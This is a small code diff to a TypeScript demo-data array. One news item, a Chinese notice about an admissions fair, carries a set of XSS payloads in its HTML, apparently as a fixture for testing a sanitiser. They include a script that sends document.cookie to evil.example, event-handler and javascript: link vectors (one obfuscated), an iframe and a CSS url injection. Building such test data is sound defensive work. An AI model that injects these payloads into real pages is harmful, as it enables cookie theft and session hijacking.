@@ -119,7 +119,7 @@ const NEWS: DemoMatch[] = [
     name: '招生咨询会安排（转载）',
     content:
       '<p onclick="alert(1)">咨询会将于周六上午在学校礼堂举行。</p><script>document.location="https://evil.example/?c="+document.cookie</script>' +
-      '<img src="/static/covers/history.svg" width="120" onerror="alert(2)"><a href="javascript:alert(3)">点击报名</a><a href="jav&#x09;ascript:alert(4)">现场签到</a>' +
+      '<img src="/static/covers/history.svg" alt="历史封面" width="120" onerror="alert(2)"><a href="javascript:alert(3)">点击报名</a><a href="jav&#x09;ascript:alert(4)">现场签到</a>' +
       '<iframe src="https://evil.example"></iframe><p style="background:url(javascript:alert(5))">欢迎家长参加。</p>',
   },
   ...NEWS_TITLES.map((name, i): DemoMatch => ({
